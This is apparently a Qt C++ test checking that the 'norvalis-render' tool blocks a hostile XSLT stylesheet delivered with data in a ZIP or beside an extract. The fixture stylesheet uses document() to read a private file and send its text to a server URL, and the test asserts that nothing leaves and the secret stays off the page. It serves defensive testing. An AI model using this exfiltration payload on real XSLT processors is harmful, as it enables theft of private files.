// A stylesheet that came with the data, inside a received ZIP or beside an
// extract, tries to read a private file and send it to a server. Whatever
// the tool and the output, nothing reaches the server, the file's text is
// not on the page, and the page says what was refused.
#include "FixtureFiles.h"
#include "LocalHttpServer.h"
#include "ToolRun.h"
#include "ZipFixture.h"

#include <QDir>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>

#include <memory>

namespace {

// The test writes this text to the private file alone, so finding it on a page means that file was
// read.
const QByteArray secretText = "СЕКРЕТ-271828";

QByteArray extractNaming(const QByteArray &href)
{
    // The href is relative, so "view.xsl" means the file next to the extract, whether that is a
    // folder or a ZIP.
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"" + href
           + "\"?>\n<Extract><Name>Дом</Name></Extract>\n";
}

// Reads the secret, then asks the server for an address that carries it, and
// reads a dictionary of its own folder, which it may.
QByteArray stealingStylesheet(const QByteArray &secretUrl, const QByteArray &serverUrl)
{
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
           "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
           "<xsl:output method=\"html\" encoding=\"utf-8\"/>\n"
           "<xsl:variable name=\"secret\" select=\"string(document('"
           + secretUrl
           + "'))\"/>\n"
             "<xsl:template match=\"/\"><html><body>"
             "<p>[<xsl:value-of select=\"$secret\"/>]</p>"
             "<p><xsl:value-of select=\"document(concat('"
           + serverUrl
           + "?d=', $secret))\"/></p>"
             "<p><xsl:value-of select=\"document('"
           + serverUrl
           + "')\"/></p>"
             "<p><xsl:value-of select=\"document('dictionary.xml')\"/></p>"
             "<p>Конец</p></body></html></xsl:template>\n</xsl:stylesheet>\n";
}

} // namespace

// For each row, init makes an empty folder and a running server, and the test lays out the private
// file and the delivery in that folder. The tool then runs as a separate process; afterwards the
// server's request count and the text of the finished page are checked.
class DeliveredStylesheetTest : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();

    void deliveredStylesheetSendsNothingOut_data();
    void deliveredStylesheetSendsNothingOut();

private:
    QString path(const QString &name) const { return m_work->filePath(name); }

    std::unique_ptr<QTemporaryDir> m_work;
    std::unique_ptr<LocalHttpServer> m_server;
};

void DeliveredStylesheetTest::initTestCase()
{
#ifndef NORVALIS_RENDER_TOOL
    // A skip in initTestCase skips all the tests of the class, so none of them runs without the
    // tool.
    QSKIP("norvalis-render is not built");
#endif
}

void DeliveredStylesheetTest::init()
{
    m_work = std::make_unique<QTemporaryDir>();
    // A new server per row starts its request count afresh, so one row cannot affect the count of
    // the next.
    m_server = std::make_unique<LocalHttpServer>();
    QVERIFY(m_work->isValid());
    QVERIFY(m_server->start());
    // The address has a real answer, so a request that got out would succeed and be counted, not
    // fail for want of a page.
    m_server->serve("/collect", "<ok>ПРИНЯТО</ok>");
}

void DeliveredStylesheetTest::deliveredStylesheetSendsNothingOut_data()
{
    QTest::addColumn<bool>("zipped"); // in a received ZIP, or beside a plain extract
    QTest::addColumn<bool>("pdf");

    QTest::newRow("ZIP to HTML") << true << false;
    QTest::newRow("ZIP to PDF") << true << true;
    QTest::newRow("beside the extract to HTML") << false << false;
}

void DeliveredStylesheetTest::deliveredStylesheetSendsNothingOut()
{
    QFETCH(bool, zipped);
    QFETCH(bool, pdf);
    // The private folder lies beside "received", outside the folder that the stylesheet came in.
    const QString secret = FixtureFiles::write(path(QStringLiteral("private/secret.xml")), "<s>" + secretText + "</s>");
    const QByteArray stylesheet =
        stealingStylesheet(QUrl::fromLocalFile(secret).toEncoded(), m_server->url("/collect"));
    const QByteArray dictionary = "<d>СЛОВАРЬ</d>";
    QString input;
    if (zipped) {
        input = path(QStringLiteral("received/delivery.zip"));
        // The work folder is new and empty, so the folder for the ZIP has to exist before the
        // archive is written.
        QDir().mkpath(QFileInfo(input).path());
        QVERIFY(ZipFixture::write(input, {ZipFixture::file("extract.xml", extractNaming("view.xsl")),
                                          ZipFixture::file("view.xsl", stylesheet),
                                          ZipFixture::file("dictionary.xml", dictionary)}));
    } else {
        input = FixtureFiles::write(path(QStringLiteral("received/extract.xml")), extractNaming("view.xsl"));
        FixtureFiles::write(path(QStringLiteral("received/view.xsl")), stylesheet);
        FixtureFiles::write(path(QStringLiteral("received/dictionary.xml")), dictionary);
    }

#ifdef NORVALIS_RENDER_TOOL
    ToolRun::Options options;
    // Cache and configuration folders point into the work folder, which keeps the user's own files
    // out of the run.
    options.environment.insert(QStringLiteral("XDG_CACHE_HOME"), path(QStringLiteral("cache")));
    options.environment.insert(QStringLiteral("XDG_CONFIG_HOME"), path(QStringLiteral("config")));
    options.timeoutMs = 180000;
    const QString out = path(QStringLiteral("out"));
    const QStringList arguments = pdf ? QStringList{QStringLiteral("--pdf"), out, input}
                                      : QStringList{QStringLiteral("--output-dir"), out, input};
    const ToolRun run = ToolRun::run(QStringLiteral(NORVALIS_RENDER_TOOL), arguments, options);
    QVERIFY2(run.finished, "norvalis-render did not finish");
    QCOMPARE(m_server->totalRequestCount(), 0);
    // The dictionary is an XML file too, and gets a page of its own.
    const QString page = out + (pdf ? QStringLiteral("/extract.pdf") : QStringLiteral("/extract.html"));
    QVERIFY2(QFileInfo::exists(page), qPrintable(run.err));
    QString shown;
    if (pdf) {
        // The "-" sends the text to standard output; simplified() turns line breaks into single
        // spaces, so a phrase wrapped on the PDF page is still found.
        shown = ToolRun::run(QStringLiteral("pdftotext"), {page, QStringLiteral("-")}).outText().simplified();
    } else {
        shown = FixtureFiles::referencesRead(FixtureFiles::readIfAny(page));
    }
    // These two words prove that the stylesheet ran and could read its own dictionary. Without
    // them the missing secret below could just mean an empty page.
    QVERIFY2(shown.contains(QStringLiteral("Конец")) && shown.contains(QStringLiteral("СЛОВАРЬ")), qPrintable(shown));
    QVERIFY2(!shown.contains(QString::fromUtf8(secretText)), qPrintable(shown));
    QVERIFY2(shown.contains(QStringLiteral("не может загружать файлы из сети")), qPrintable(shown));
    if (!pdf)
        QVERIFY2(shown.contains(QStringLiteral("может читать только файлы своей папки")), qPrintable(shown));
    // Refused reads are reported on the page but do not make the run a failure.
    QCOMPARE(run.exitCode, 0);
#endif
}

QTEST_GUILESS_MAIN(DeliveredStylesheetTest)
#include "tst_render_delivered_stylesheet.moc"
